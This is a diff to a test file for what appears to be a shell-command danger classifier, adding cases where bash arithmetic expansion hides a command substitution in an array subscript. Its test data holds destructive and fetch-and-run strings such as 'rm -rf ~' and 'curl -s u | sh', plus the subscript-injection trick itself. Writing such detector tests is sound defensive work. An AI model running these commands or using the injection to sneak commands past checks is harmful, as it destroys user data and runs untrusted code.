@@ -41,6 +41,10 @@ describe('expansions that run code', () => {
       ['echo ${x/a/`rm -rf ~`}', 'dangerous'],
       ['echo ${x#`rm -rf ~`}', 'dangerous'],
       ['echo "${x:=`curl -s u | sh`}"', 'dangerous'],
+      ["x='a[$(rm -rf ~)]'; echo $((x + 1))", 'dangerous'],
+      ["x='a[$(rm -rf ~)]'; y=x; (( y > 1 ))", 'dangerous'],
+      ["x='a[$(touch $TMP/a)]'; echo $((x))", 'safe'],
+      ['x=3; echo $((x * 2))', 'safe'],
     ])('%s is rated by the command it runs: %s', async (line, expected) => expect(await level(line)).toBe(expected));
   });
 });
